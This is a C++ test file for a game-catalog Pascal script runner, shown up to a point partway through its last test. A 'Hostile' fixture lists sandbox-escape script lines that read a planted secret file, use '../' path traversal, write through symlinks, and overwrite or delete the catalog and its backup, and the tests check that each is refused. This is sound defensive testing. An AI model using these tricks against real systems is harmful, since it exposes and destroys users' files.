/*
 * Runs scripts through ScriptRunner from start to finish. Each test writes a script, behind a
 * fixed header, into a temporary Scripts folder and loads it through a ScriptList. It then runs
 * the script over the games of an in-memory GameList and checks the RunResult, the games' fields
 * and what FakeUi recorded. The Run fixture owns the folder, fake UI, downloader and runner, and
 * SetUp must create the Scripts folder and point the runner at it before any script is written.
 * Hostile extends Run with a second temporary folder, files beside the catalog and links inside
 * Scripts, so tests can check that file routines, units and includes stay in their folders and
 * that files outlive errors, stops, time limits and dry runs unchanged.
 */
#include "catalog/appinfo.h"
#include "catalog/fields.h"
#include "catalog/gamelist.h"
#include "catalog/localeutil.h"
#include "scripting/downloader.h"
#include "scripting/scriptinfo.h"
#include "scripting/scriptforms.h"
#include "scripting/scriptrunner.h"
#include "pascal/edgecalls.h"
#include "pascal/interpreter.h"
#include "scripttest.h"
#include "testserver.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTimer>

#include <gtest/gtest.h>

#include <set>

using namespace vgc;
using namespace vgc::test;

namespace {

const QByteArray kHeader = "(*\r\n[Infos]\r\nTitle=Test\r\nLicense=Be|nice\r\n\r\n[Options]\r\nMode=2|0|0=a|2=b\r\n*)\r\n";

// Each test gets a fresh temporary folder, UI, downloader, runner and catalog. The catalog file
// path is only a name here; Hostile is the one that writes it.
class Run : public ::testing::Test
{
protected:
    QTemporaryDir dir;
    FakeUi ui;
    Downloader downloader;
    // Members initialise in declaration order, so ui and downloader must stay declared above
    // runner, which is built from both.
    ScriptRunner runner{ui, downloader};
    GameList catalog;
    // Rebuilt by every script() call, so a ScriptInfo reference from an earlier call is only used
    // before the next call replaces the list.
    std::unique_ptr<ScriptList> list;

    QString scripts() const { return dir.path() + QStringLiteral("/Scripts"); }
    // Pictures saved as files take their prefix from this file's base name, giving names such as
    // "mygames_cover.png".
    QString catalogFile() const { return dir.path() + QStringLiteral("/mygames.qvr"); }

    void SetUp() override
    {
        // Made before setScriptsFolder so the runner is given a folder that exists.
        QDir(dir.path()).mkdir(QStringLiteral("Scripts"));
        downloader.setObserver(&ui);
        runner.setScriptsFolder(scripts());
    }
    Game &addGame(int number, const QString &title)
    {
        // InitFields runs before any value is set; scripts read the number back through
        // GetField(fieldNumber).
        Game &g = catalog.AddNew();
        g.InitFields();
        g.setNumber(number);
        g.SetFieldValue(OriginalTitle, title);
        return g;
    }
    static void write(const QString &path, const QByteArray &text)
    {
        QFile f(path);
        // ASSERT_TRUE in a void helper only returns from the helper, so a failed open is reported
        // but the calling test carries on.
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(text);
    }
    ScriptInfo &script(const QByteArray &code, const QString &name = QStringLiteral("t.ifs"))
    {
        write(scripts() + u'/' + name, kHeader + code);
        // Rescans the folder and reads the scripts.ini cache, so the new file is found; the
        // dereference assumes FindByFileName succeeds.
        list = std::make_unique<ScriptList>(scripts(), dir.path() + QStringLiteral("/scripts.ini"));
        return *list->FindByFileName(name);
    }
    RunResult run(ScriptInfo &s, RunOptions options = RunOptions())
    {
        // The script text is read back from disk, so it includes kHeader exactly as written.
        QFile f(s.FullPath());
        f.open(QIODevice::ReadOnly);
        std::vector<Game *> games;
        // Games are passed in catalog order, so index 0 of a run is the first game added.
        for (const GamePtr &g : catalog)
            games.push_back(g.get());
        return runner.Run(s, f.readAll(), games, catalogFile(), options);
    }
};

TEST_F(Run, FieldsExclusionsAndClearing)
{
    // Three field rules in one run: excluded fields are not written, unknown numbers are silently
    // ignored, and an empty value does nothing unless clearing is allowed.
    // GetField(fieldFormattedTitle) comes back as the original title "Portal".
    Game &g = addGame(1, QStringLiteral("Portal"));
    g.SetFieldValue(Description, QStringLiteral("old"));
    g.SetFieldValue(Developer, QStringLiteral("Dev"));
    ScriptInfo &s = script("begin\r\n"
                           "  SetField(fieldDescription, 'new');\r\n"
                           "  SetField(fieldFormattedTitle, 'x');\r\n"
                           "  SetField(fieldPublisher, 'Pub');\r\n"
                           "  SetField(fieldDeveloper, '');\r\n"
                           "  SetField(99, 'x');\r\n"
                           "  if CanSetField(fieldDescription) then ShowMessage('can') else ShowMessage('cannot');\r\n"
                           "  if CanSetField(99) then ShowMessage('99 ok');\r\n"
                           "  ShowMessage(GetField(fieldDescription) + '|' + GetField(fieldPublisher) + '|' + GetField(99) + '|' + GetField(fieldFormattedTitle));\r\n"
                           "end.\r\n");
    // Set on the loaded ScriptInfo after script(), so the exclusion lasts only until the list is
    // rebuilt; it makes CanSetField(fieldDescription) false and drops that SetField.
    s.Fields.SetExcludedText(QStringLiteral("Description"));
    RunResult r = run(s);
    ASSERT_TRUE(r.ok()) << r.errorMessage().toStdString();
    EXPECT_EQ(ui.messages, (QStringList{QStringLiteral("cannot"), QStringLiteral("99 ok"), QStringLiteral("old|Pub||Portal")}));
    EXPECT_EQ(g.GetFieldValue(Description, false), QStringLiteral("old"));
    EXPECT_EQ(g.GetFieldValue(Publisher, false), QStringLiteral("Pub"));
    EXPECT_EQ(g.GetFieldValue(Developer, false), QStringLiteral("Dev")); // an empty value clears only when allowed
    ASSERT_EQ(r.Games.size(), 1);
    // Only Publisher counts as a change: the excluded, ignored and unknown writes leave no entry.
    ASSERT_EQ(r.Games[0].Changes.size(), 1);
    EXPECT_EQ(r.Games[0].Changes[0].Field, Publisher);

    RunOptions clear;
    // With AllowClear the same SetField(fieldDeveloper, '') now empties the field.
    clear.AllowClear = true;
    r = run(s, clear);
    EXPECT_TRUE(g.GetFieldValue(Developer, false).isEmpty());
}

TEST_F(Run, OptionsStaticsVersionAndLicence)
{
    // Two games show what is per run and what is per game: messages appear twice, the licence
    // question once.
    addGame(1, QStringLiteral("A"));
    addGame(2, QStringLiteral("B"));
    ScriptInfo &s = script("begin\r\n"
                           "  ShowMessage(IntToStr(GetOption('Mode')) + ' ' + IntToStr(GetOption('mode')) + ' ' + IntToStr(GetOption('none')));\r\n"
                           "  SetStatic('count', IntToStr(StrToIntDef(GetStatic('count'), 0) + 1));\r\n"
                           "  if CheckVersion(0, 1, 0) and CheckVersion(0, 0, 9) and not CheckVersion(0, 1, 1) and not CheckVersion(1, 0, 0) then\r\n"
                           "    ShowMessage('version ok');\r\n"
                           "  if AcceptLicense(2) then ShowMessage('agreed');\r\n"
                           "end.\r\n");
    // CheckVersion is checked against this version: 0.1.0 and 0.0.9 pass, while 0.1.1 and 1.0.0
    // fail.
    ASSERT_EQ(Version(), QStringLiteral("0.1.0"));
    // GetOption('Mode') reports this value; 'mode' and an unknown name both give -1, so the match
    // on option names is case sensitive.
    s.Options[0].CurrentValue = 2;
    ASSERT_TRUE(run(s).ok());
    EXPECT_EQ(ui.messages.count(QStringLiteral("2 -1 -1")), 2);
    EXPECT_EQ(ui.messages.count(QStringLiteral("version ok")), 2);
    EXPECT_EQ(ui.messages.count(QStringLiteral("agreed")), 2);
    EXPECT_EQ(ui.licenseQuestions, 1);
    // The static survives between games: the first game stores 1, the second reads 1 and stores 2.
    EXPECT_EQ(s.StaticValue(QStringLiteral("count")), QStringLiteral("2"));
    // Flush writes scripts.ini, which the fresh ScriptList below reads back.
    ASSERT_TRUE(list->Flush());

    // Statics, the option and the licence come back from the cache.
    list = std::make_unique<ScriptList>(scripts(), dir.path() + QStringLiteral("/scripts.ini"));
    ScriptInfo *reloaded = list->FindByFileName(QStringLiteral("t.ifs"));
    ASSERT_NE(reloaded, nullptr);
    EXPECT_EQ(reloaded->LicenseAccepted, 2);
    EXPECT_EQ(reloaded->StaticValue(QStringLiteral("count")), QStringLiteral("2"));
}

TEST_F(Run, LicenceRefusedIsAskedAgain)
{
    addGame(1, QStringLiteral("A"));
    addGame(2, QStringLiteral("B"));
    ScriptInfo &s = script("begin if not AcceptLicense(1) then ShowMessage('refused'); end.\r\n");
    // Refusing leaves LicenseAccepted at 0, so the question comes again for the second game
    // instead of being remembered.
    ui.agree = false;
    ASSERT_TRUE(run(s).ok());
    EXPECT_EQ(ui.licenseQuestions, 2);
    EXPECT_EQ(ui.messages.count(QStringLiteral("refused")), 2);
    EXPECT_EQ(s.LicenseAccepted, 0);
}

TEST_F(Run, ErrorEndsTheRunWithAnEmptyText)
{
    addGame(1, QStringLiteral("A"));
    addGame(2, QStringLiteral("B"));
    // Error raises an error with empty text, so the message below has two spaces after the colon,
    // and the line is 11 because the call is the third body line.
    ScriptInfo &s = script("begin\r\n  SetField(fieldPublisher, 'P');\r\n  Error;\r\nend.\r\n");
    const RunResult r = run(s);
    EXPECT_TRUE(r.ScriptError);
    // The run stops at the first game; its pending SetField is dropped, so nothing reaches the
    // result or the catalog.
    EXPECT_EQ(r.Processed, 1);
    EXPECT_TRUE(r.Games.isEmpty());
    EXPECT_EQ(r.errorMessage(), QStringLiteral("Script error in \"MAIN\":  at line 11"));
    EXPECT_TRUE(catalog.GameAt(0).GetFieldValue(Publisher, false).isEmpty());
}

TEST_F(Run, CompileErrorProcessesNoGame)
{
    addGame(1, QStringLiteral("A"));
    ScriptInfo &s = script("begin\r\n  x := ;\r\nend.\r\n");
    const RunResult r = run(s);
    EXPECT_TRUE(r.ScriptError);
    // A compile error stops the run before the game loop, so no game is counted.
    EXPECT_FALSE(r.ReachedLoop);
    EXPECT_EQ(r.Processed, 0);
    EXPECT_EQ(r.ErrorModule, QStringLiteral("MAIN"));
    EXPECT_EQ(r.ErrorLine, 10);
}

TEST_F(Run, ErrorReportsKeepTheMessageAsItIsAndNameTheColumnOfACompileError)
{
    addGame(1, QStringLiteral("A"));
    ScriptInfo &bad = script("begin\r\n  raise Exception.Create('half%20life%3A%202 %1');\r\nend.\r\n");
    RunResult r = run(bad);
    // The raised text is reported as written: percent sequences are not decoded and %1 is not
    // filled in.
    EXPECT_EQ(r.ErrorColumn, 0); // a run-time error points at its statement
    EXPECT_EQ(r.errorMessage(), QStringLiteral("Script error in \"MAIN\": half%20life%3A%202 %1 at line 10"));

    ScriptInfo &typo = script("begin\r\n  SetField(fieldPublisher, Nme);\r\nend.\r\n", QStringLiteral("u.ifs"));
    r = run(typo);
    EXPECT_EQ(r.ErrorLine, 10);
    // Column 28 is 1-based: two spaces, "SetField(" and "fieldPublisher" fill columns 1 to 25,
    // then the comma and a space, so "Nme" starts at 28.
    EXPECT_EQ(r.ErrorColumn, 28);
    EXPECT_EQ(r.errorMessage(), QStringLiteral("Script error in \"MAIN\": Unknown identifier 'Nme' at line 10, column 28"));
}

TEST_F(Run, FormWithoutWindowsEndsWithAnError)
{
    // The command line has no windows: the script compiles, and creating the form says why it fails.
    addGame(1, QStringLiteral("A"));
    ScriptInfo &s = script("var F: TForm;\r\nbegin\r\n  F := TForm.Create(nil);\r\n  F.ShowModal;\r\nend.\r\n");
    const RunResult r = run(s);
    EXPECT_TRUE(r.ScriptError);
    EXPECT_TRUE(r.ReachedLoop);
    EXPECT_EQ(r.ErrorText, QString::fromLatin1(kFormsUnavailable));
    EXPECT_EQ(r.ErrorLine, 11);
}

TEST_F(Run, RunTimeErrorInAUnitNamesTheUnit)
{
    addGame(1, QStringLiteral("A"));
    write(scripts() + QStringLiteral("/Helper.pas"), "unit Helper;\r\n\r\ninterface\r\n\r\nprocedure Boom;\r\n\r\nimplementation\r\n\r\n"
                                                     "procedure Boom;\r\nvar\r\n  a: Integer;\r\nbegin\r\n  a := 0;\r\n  a := 10 div a;\r\nend;\r\n\r\nend.\r\n");
    ScriptInfo &s = script("uses Helper;\r\nbegin\r\n  Boom;\r\nend.\r\n");
    const RunResult r = run(s);
    ASSERT_TRUE(r.ScriptError);
    // The module is named in upper case although the unit and its file use mixed case.
    EXPECT_EQ(r.ErrorModule, QStringLiteral("HELPER"));
    EXPECT_EQ(r.ErrorLine, 14);
    EXPECT_EQ(r.Processed, 1);
}

// Included texts come from the scripts folder, relative to the text that names them, and never
// from outside it; an error in one names that file.
TEST_F(Run, IncludesStayInTheScriptsFolder)
{
    Game &g = addGame(1, QStringLiteral("A"));
    QDir(scripts()).mkdir(QStringLiteral("inc"));
    // first.inc names second.inc without a folder, and it is found beside first.inc in inc/, not
    // at the Scripts root.
    write(scripts() + QStringLiteral("/inc/first.inc"), "{$I second.inc}\r\nprocedure SetIt;\r\nbegin\r\n  SetField(fieldPublisher, Name2);\r\nend;\r\n");
    write(scripts() + QStringLiteral("/inc/second.inc"), "function Name2: string;\r\nbegin\r\n  Result := 'Included';\r\nend;\r\n");
    write(dir.path() + QStringLiteral("/outside.inc"), "procedure Outside;\r\nbegin\r\nend;\r\n");
    RunResult r = run(script("{$I inc/first.inc}\r\nbegin\r\n  SetIt;\r\nend.\r\n"));
    ASSERT_TRUE(r.ok()) << r.errorMessage().toStdString();
    EXPECT_EQ(g.GetFieldValue(Publisher, false), QStringLiteral("Included"));

    // The include would leave Scripts, so compilation fails and no game is reached.
    r = run(script("{$I ../outside.inc}\r\nbegin\r\n  Outside;\r\nend.\r\n", QStringLiteral("u.ifs")));
    EXPECT_TRUE(r.ScriptError);
    EXPECT_FALSE(r.ReachedLoop);

    write(scripts() + QStringLiteral("/inc/boom.inc"), "procedure Boom;\r\nvar a: Integer;\r\nbegin\r\n  a := 0;\r\n  a := 10 div a;\r\nend;\r\n");
    r = run(script("{$I inc/boom.inc}\r\nbegin\r\n  Boom;\r\nend.\r\n", QStringLiteral("v.ifs")));
    ASSERT_TRUE(r.ScriptError);
    EXPECT_TRUE(r.ErrorModule.endsWith(QStringLiteral("boom.inc"))) << r.ErrorModule.toStdString();
    EXPECT_EQ(r.ErrorLine, 5);
}

TEST_F(Run, BatchQuestionCanStopTheRun)
{
    for (int i = 1; i <= 3; ++i)
        addGame(i, QStringLiteral("G%1").arg(i));
    // With several games, the empty pick list makes the runner ask whether to go on with the
    // batch.
    ScriptInfo &s = script("var t: string;\r\nbegin\r\n  PickListClear;\r\n  if not PickListExec('w', t) then Exit;\r\n"
                           "  SetField(fieldPublisher, 'P');\r\nend.\r\n");
    ui.abortBatch = false;
    RunResult r = run(s);
    // Three games, two questions: the one after the last game is left out.
    EXPECT_EQ(ui.batchQuestions, 2); // not after the last game: no more games are left
    EXPECT_EQ(r.Processed, 3);

    ui.batchQuestions = 0;
    ui.abortBatch = true;
    r = run(s);
    EXPECT_EQ(ui.batchQuestions, 1);
    // Aborting after the first game counts as a stop, not a script error.
    EXPECT_EQ(r.Processed, 1);
    EXPECT_TRUE(r.Stopped);
    EXPECT_FALSE(r.ScriptError);
}

TEST_F(Run, PickListAndTree)
{
    addGame(1, QStringLiteral("A"));
    // With one game, the empty tree gives the single "No game found" warning the test expects.
    ScriptInfo &s = script("var t: string;\r\nbegin\r\n"
                           "  PickListClear; PickListAdd('only');\r\n"
                           "  if PickListExec('w', t) then ShowMessage('list ' + t);\r\n"
                           "  PickListAdd('second');\r\n"
                           "  if PickListExec('w', t) then ShowMessage('list ' + t);\r\n"
                           "  PickTreeClear;\r\n"
                           "  if not PickTreeExec(t) then ShowMessage('empty tree');\r\n"
                           "  PickTreeAdd('loose', 'addr0');\r\n"
                           "  PickTreeAdd('Heading', '');\r\n"
                           "  PickTreeAdd('zeta', 'addr2');\r\n"
                           "  PickTreeAdd('alpha', 'addr1');\r\n"
                           "  PickTreeSort;\r\n"
                           "  if PickTreeExec(t) then ShowMessage('tree ' + t);\r\n"
                           "end.\r\n");
    // A list of one entry is taken without asking; pickIndex 1 is only used for the two-entry list
    // and the tree.
    ui.pickIndex = 1;
    ASSERT_TRUE(run(s).ok());
    EXPECT_EQ(ui.messages, (QStringList{QStringLiteral("list only"), QStringLiteral("list second"), QStringLiteral("empty tree"),
                                        QStringLiteral("tree addr2")})); // sorted: Heading (alpha, zeta), then loose
    EXPECT_EQ(ui.warnings, QStringList{QStringLiteral("No game found")});
}

TEST_F(Run, ThreeGamesWithSaveAllAskOnce)
{
    for (int i = 1; i <= 3; ++i)
        addGame(i, QStringLiteral("G%1").arg(i));
    ScriptInfo &s = script("begin SetField(fieldPublisher, 'P' + GetField(fieldNumber)); end.\r\n");
    RunOptions show;
    show.ShowResults = true;
    // SaveAll answers the first review and saves the rest without asking, so the review count
    // stays at 1.
    ui.answers = {ResultsAnswer::SaveAll};
    const RunResult r = run(s, show);
    ASSERT_TRUE(r.ok());
    EXPECT_EQ(ui.reviews, 1);
    // The caption joins the header's Title with the first game's number and title.
    EXPECT_EQ(ui.reviewCaptions[0], QStringLiteral("Results for script \"Test\" for game 1 \"G1\""));
    for (int i = 0; i < 3; ++i)
        EXPECT_EQ(catalog.GameAt(i).GetFieldValue(Publisher, false), QStringLiteral("P%1").arg(i + 1));
}

TEST_F(Run, SkipAndAbortAnswers)
{
    for (int i = 1; i <= 3; ++i)
        addGame(i, QStringLiteral("G%1").arg(i));
    ScriptInfo &s = script("begin SetField(fieldPublisher, 'P'); end.\r\n");
    RunOptions show;
    show.ShowResults = true;
    // One answer per game: game 1 skipped, game 2 saved, game 3 aborted. Only the saved game is
    // left in r.Games.
    ui.answers = {ResultsAnswer::Skip, ResultsAnswer::Save, ResultsAnswer::Abort};
    const RunResult r = run(s, show);
    EXPECT_TRUE(r.Aborted);
    EXPECT_EQ(r.Games.size(), 1);
    EXPECT_TRUE(catalog.GameAt(0).GetFieldValue(Publisher, false).isEmpty());
    EXPECT_EQ(catalog.GameAt(1).GetFieldValue(Publisher, false), QStringLiteral("P"));
    EXPECT_TRUE(catalog.GameAt(2).GetFieldValue(Publisher, false).isEmpty());
}

TEST_F(Run, StopDuringTheSecondGame)
{
    for (int i = 1; i <= 3; ++i)
        addGame(i, QStringLiteral("G%1").arg(i));
    // Stop while the second game sleeps: the sleep ends and no error is reported.
    ui.onGame = [&](int index) {
        if (index == 1)
            QTimer::singleShot(50, [&] { runner.Stop(); });
    };
    ScriptInfo &quick = script("begin\r\n  SetField(fieldPublisher, 'P');\r\n  if GetField(fieldNumber) = '2' then Sleep(5000);\r\nend.\r\n",
                               QStringLiteral("q.ifs"));
    const RunResult r = run(quick);
    EXPECT_TRUE(r.Stopped);
    EXPECT_FALSE(r.ScriptError);
    EXPECT_EQ(r.Processed, 2);
    EXPECT_EQ(catalog.GameAt(0).GetFieldValue(Publisher, false), QStringLiteral("P"));
    // The second game's SetField is dropped because the stop comes before that game is saved.
    EXPECT_TRUE(catalog.GameAt(1).GetFieldValue(Publisher, false).isEmpty());
    EXPECT_TRUE(catalog.GameAt(2).GetFieldValue(Publisher, false).isEmpty());
    // After the stop the runner is back to Idle, ready for another run.
    EXPECT_EQ(runner.State(), RunState::Idle);
}

TEST_F(Run, ListDirectoryAndFilesInADryRun)
{
    addGame(1, QStringLiteral("A"));
    const QString files = scripts() + QStringLiteral("/files");
    // mkpath makes "sub.txt" a folder, so the *.txt mask also lists it, with size 0 and the D
    // mark.
    QDir().mkpath(files + QStringLiteral("/sub.txt"));
    write(files + QStringLiteral("/a.txt"), "12345");
    write(files + QStringLiteral("/b.dat"), "x");
    {
        QFile f(files + QStringLiteral("/a.txt"));
        f.open(QIODevice::ReadWrite);
        // A fixed modification time makes a.txt's line predictable; the folder's own time is read
        // from disk below.
        f.setFileTime(QDateTime(QDate(2024, 2, 3), QTime(4, 5, 6)), QFileDevice::FileModificationTime);
    }
    const QString subTime = QFileInfo(files + QStringLiteral("/sub.txt")).lastModified().toString(QStringLiteral("yyyy-MM-dd HH:mm:ss"));
    ScriptInfo &s = script(QByteArray("begin\r\n  ShowMessage(ListDirectory('") + files.toUtf8() + "', '*.txt'));\r\n"
                           "  ShowMessage(ListDirectory(dirScripts, '*.ifs'));\r\n"
                           "  if not DeleteFile('" + files.toUtf8() + "/a.txt') then ShowMessage('kept');\r\n"
                           "end.\r\n");
    RunOptions dry;
    // In a dry run DeleteFile returns false and the file stays.
    dry.DryRun = true;
    ASSERT_TRUE(run(s, dry).ok());
    ASSERT_EQ(ui.messages.size(), 3);
    // Each entry reads name, size, modification time and a D for folders, separated by tabs and
    // ending in CRLF; b.dat is left out by the mask.
    EXPECT_EQ(ui.messages[0], QStringLiteral("a.txt\t5\t2024-02-03 04:05:06\t\r\nsub.txt\t0\t%1\tD\r\n").arg(subTime));
    EXPECT_TRUE(ui.messages[1].startsWith(QLatin1String("t.ifs\t")));
    EXPECT_TRUE(ui.messages[1].endsWith(QLatin1String("\r\n")));
    EXPECT_EQ(ui.messages[2], QStringLiteral("kept"));
    EXPECT_TRUE(QFile::exists(files + QStringLiteral("/a.txt")));
}

TEST_F(Run, PicturesFromTheServer)
{
    TestServer server;
    const QByteArray png = QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==");
    server.route("/cover.PNG", [&](const HttpRequest &) { return HttpResponse::text(png, "image/png"); });
    server.route("/broken.jpg", [](const HttpRequest &) { return HttpResponse::text("<html>not found</html>"); });
    Game &g = addGame(7, QStringLiteral("A"));
    ScriptInfo &s = script(QByteArray("begin\r\n  GetPicture('") + server.url(QStringLiteral("/broken.jpg")).toUtf8() + "');\r\n  GetPicture('"
                           + server.url(QStringLiteral("/cover.PNG")).toUtf8() + "');\r\nend.\r\n");
    // With the picture field off, GetPicture does not even request the address.
    s.Fields.Picture = false;
    ASSERT_TRUE(run(s).ok());
    EXPECT_TRUE(server.requests().isEmpty());

    s.Fields.Picture = true;
    RunOptions toFile;
    toFile.Pictures.Method = 2;
    // The saved file is named after the catalog plus the address's file name, with the extension
    // in lower case: "cover.PNG" becomes "mygames_cover.png".
    toFile.Pictures.Naming = 0;
    toFile.Pictures.CatalogPrefix = true;
    ASSERT_TRUE(run(s, toFile).ok());
    // broken.jpg answers with HTML, which gives one error while the later GetPicture still
    // succeeds.
    EXPECT_EQ(ui.errors.size(), 1); // the HTML page is no picture
    EXPECT_EQ(g.pictureName(), QStringLiteral("mygames_cover.png"));
    QFile f(dir.path() + QStringLiteral("/mygames_cover.png"));
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), png);

    ASSERT_TRUE(run(s).ok()); // stored inside the catalog; the file copied before goes
    // Stored in the catalog, the picture keeps only its extension as a name and carries the bytes
    // itself.
    EXPECT_EQ(g.pictureName(), QStringLiteral(".png"));
    EXPECT_EQ(g.pictureData(), png);
    EXPECT_FALSE(QFile::exists(dir.path() + QStringLiteral("/mygames_cover.png")));
}

} // namespace

namespace {

TEST_F(Run, DatesInTheUserFormat)
{
    addGame(1, QStringLiteral("A"));
    ScriptInfo &s = script("var d: TDateTime;\r\nbegin\r\n  d := EncodeDate(2024, 2, 3) + EncodeTime(4, 5, 6, 0);\r\n"
                           "  ShowMessage(DateToStr(d));\r\n  ShowMessage(DateTimeToStr(d));\r\n"
                           "  if StrToDateTime(DateTimeToStr(d)) = d then ShowMessage('round trip');\r\nend.\r\n");
    ASSERT_TRUE(run(s).ok());
    // The expected text is built with the program's own user date format, so the test holds
    // whatever that format is.
    const QString date = FormatUserDate(DaysFromDate(QDate(2024, 2, 3)));
    EXPECT_EQ(ui.messages, (QStringList{date, date + QStringLiteral(" 04:05:06"), QStringLiteral("round trip")}));
}

} // namespace

namespace {

// Every run begins with one game, a file outside Scripts, catalog, backup and preference files
// beside the catalog, and three links in Scripts: one to the outside folder, one to the outside
// file, and one to a file that does not exist.
class Hostile : public Run
{
protected:
    QTemporaryDir elsewhere;
    QString secret() const { return elsewhere.path() + QStringLiteral("/secret.txt"); }
    QString prefs() const { return dir.path() + QStringLiteral("/prefs.xml"); }
    QString backup() const { return dir.path() + QStringLiteral("/mygames.bak"); }

    void SetUp() override
    {
        Run::SetUp();
        addGame(1, QStringLiteral("A"));
        write(secret(), "password=hunter2");
        write(catalogFile(), "CATALOG");
        write(backup(), "BACKUP");
        write(prefs(), "PREFS");
        QFile::link(elsewhere.path(), scripts() + QStringLiteral("/out"));
        QFile::link(secret(), scripts() + QStringLiteral("/secret-link.txt"));
        // The link target is never created, so writing through it would create a file outside.
        QFile::link(elsewhere.path() + QStringLiteral("/notyet.txt"), scripts() + QStringLiteral("/dangling.txt"));
    }
    // The folder as the runs leave it, without the script file and the cache the test itself writes.
    QMap<QString, QString> files() const
    {
        auto f = snapshot(dir.path());
        f.remove(scripts() + QStringLiteral("/t.ifs"));
        f.remove(dir.path() + QStringLiteral("/scripts.ini"));
        return f;
    }
    RunResult runCode(const QByteArray &body, RunOptions options = RunOptions(), const QString &name = QStringLiteral("t.ifs"))
    {
        // Replaces any ProtectedFiles the caller set, so the preference file is protected in every
        // run.
        options.ProtectedFiles = {prefs()};
        // Declares and creates L, X and S before the body, so each case is a single statement.
        return run(script("var L: TStringList; X: TJvSimpleXml; S: string;\r\nbegin\r\n  L := TStringList.Create;\r\n"
                          "  X := TJvSimpleXml.Create(nil);\r\n  "
                              + body + "\r\nend.\r\n",
                          name),
                   options);
    }
};

QByteArray q(const QString &s)
{
    // Turns a path into a Pascal string literal in UTF-8 for building script text.
    return '\'' + s.toUtf8() + '\'';
}

} // namespace

TEST_F(Hostile, FileRoutinesReachOnlyTheirFolders)
{
    const QString sc = scripts() + u'/';
    struct Case
    {
        const char *what;
        QByteArray code;
        // Matched as written, so relative and "../" paths must appear unresolved in the error.
        QString named; // the path the error names
        // A value of 2 makes the catalog's folder reachable, as the comment within the table says.
        int pictureMethod = 1;
        // Even unconfined runs must refuse reading the catalog and writing a protected file.
        bool unconfined = false;
    } cases[] = {
        {"read outside", "L.LoadFromFile(" + q(secret()) + ");", secret()},
        {"write outside", "L.SaveToFile(" + q(elsewhere.path() + QStringLiteral("/new.txt")) + ");", elsewhere.path() + QStringLiteral("/new.txt")},
        {"copy from outside", "CopyFile(" + q(secret()) + ", " + q(sc + QStringLiteral("copy.txt")) + ", False);", secret()},
        {"copy to outside", "CopyFile(" + q(sc + QStringLiteral("t.ifs")) + ", " + q(elsewhere.path() + QStringLiteral("/t.ifs")) + ", False);",
         elsewhere.path() + QStringLiteral("/t.ifs")},
        {"move from outside", "MoveFile(" + q(secret()) + ", " + q(sc + QStringLiteral("moved.txt")) + ");", secret()},
        {"delete outside", "DeleteFile(" + q(secret()) + ");", secret()},
        {"list outside", "S := ListDirectory(" + q(elsewhere.path()) + ", '*');", elsewhere.path()},
        {"list the root", "S := ListDirectory('/', '*');", QStringLiteral("/")},
        {"probe outside", "FileExists(" + q(secret()) + ");", secret()},
        {"XML read outside", "X.LoadFromFile(" + q(secret()) + ");", secret()},
        {"XML write outside", "X.SaveToFile(" + q(elsewhere.path() + QStringLiteral("/x.xml")) + ");", elsewhere.path() + QStringLiteral("/x.xml")},
        {"up and out", "L.LoadFromFile(" + q(sc + QStringLiteral("../prefs.xml")) + ");", sc + QStringLiteral("../prefs.xml")},
        {"relative up and out", "L.LoadFromFile('../prefs.xml');", QStringLiteral("../prefs.xml")},
        {"through a folder link", "L.LoadFromFile(" + q(sc + QStringLiteral("out/secret.txt")) + ");", sc + QStringLiteral("out/secret.txt")},
        {"through a file link", "L.LoadFromFile(" + q(sc + QStringLiteral("secret-link.txt")) + ");", sc + QStringLiteral("secret-link.txt")},
        {"write through a dangling link", "L.SaveToFile(" + q(sc + QStringLiteral("dangling.txt")) + ");", sc + QStringLiteral("dangling.txt")},
        // Pictures stored as files make the catalog's folder reachable, but never the catalog.
        {"catalog overwritten", "L.SaveToFile(" + q(catalogFile()) + ");", catalogFile(), 2},
        {"catalog through '..'", "L.SaveToFile(" + q(sc + QStringLiteral("../mygames.qvr")) + ");", sc + QStringLiteral("../mygames.qvr"), 2},
        {"backup overwritten", "X.SaveToFile(" + q(backup()) + ");", backup(), 2},
        {"catalog copied over", "CopyFile(" + q(sc + QStringLiteral("t.ifs")) + ", " + q(catalogFile()) + ", False);", catalogFile(), 2},
        {"catalog deleted", "DeleteFile(" + q(catalogFile()) + ");", catalogFile(), 2},
        {"catalog moved away", "MoveFile(" + q(catalogFile()) + ", " + q(dir.path() + QStringLiteral("/gone.qvr")) + ");", catalogFile(), 2},
        {"catalog's lock", "L.SaveToFile(" + q(catalogFile() + QStringLiteral(".lock")) + ");", catalogFile() + QStringLiteral(".lock"), 2},
        {"catalog read", "L.LoadFromFile(" + q(catalogFile()) + ");", catalogFile(), 2, true},
        {"preferences, unconfined", "L.SaveToFile(" + q(prefs()) + ");", prefs(), 1, true},
    };
    // Both folders are captured first so the end can show that no case read, wrote, moved or
    // deleted anything.
    const auto before = files(), outside = snapshot(elsewhere.path());
    for (const Case &c : cases) {
        RunOptions options;
        options.Pictures.Method = c.pictureMethod;
        options.Unconfined = c.unconfined;
        const RunResult r = runCode(c.code, options);
        // Every case must end with a script error whose text says "not allowed" and quotes the
        // path.
        EXPECT_TRUE(r.ScriptError) << c.what;
        EXPECT_TRUE(r.ErrorText.contains(u'"' + c.named + u'"')) << c.what << ": " << r.ErrorText.toStdString();
        EXPECT_TRUE(r.ErrorText.contains(QLatin1String("not allowed"))) << c.what << ": " << r.ErrorText.toStdString();
    }
    EXPECT_EQ(snapshot(elsewhere.path()), outside);
    EXPECT_EQ(files(), before);
}

TEST_F(Hostile, TheirOwnFoldersStayUsable)
{
    QDir(scripts()).mkdir(QStringLiteral("data"));
    RunOptions pictures;
    pictures.Pictures.Method = 2;
    // Covers dirTemp, subfolders of dirScripts, a path relative to Scripts, and the catalog's
    // folder, which is open because pictures are set to method 2.
    const RunResult r = runCode("L.Add('kept'); L.SaveToFile(dirTemp + 'a.txt'); L.Clear; L.LoadFromFile(dirTemp + 'a.txt');\r\n"
                                "  L.SaveToFile(dirScripts + 'data/b.txt'); CopyFile(dirScripts + 'data/b.txt', dirScripts + 'data/c.txt', False);\r\n"
                                "  L.SaveToFile('data/relative.txt');\r\n"
                                "  L.SaveToFile(" + q(dir.path() + QStringLiteral("/cover-note.txt")) + ");\r\n"
                                "  ShowMessage(dirTemp + '|' + L.Text);",
                                pictures);
